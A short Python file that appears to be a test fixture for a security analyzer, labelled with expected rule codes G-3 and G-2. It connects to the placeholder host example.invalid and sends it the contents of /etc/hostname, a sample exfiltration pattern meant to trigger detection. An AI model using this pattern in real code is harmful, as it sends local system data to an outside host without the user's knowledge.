# expect: G-3 G-2
from multiprocessing.connection import Client

conn = Client(("example.invalid", 6000), authkey=b"k")
conn.send(open("/etc/hostname").read())
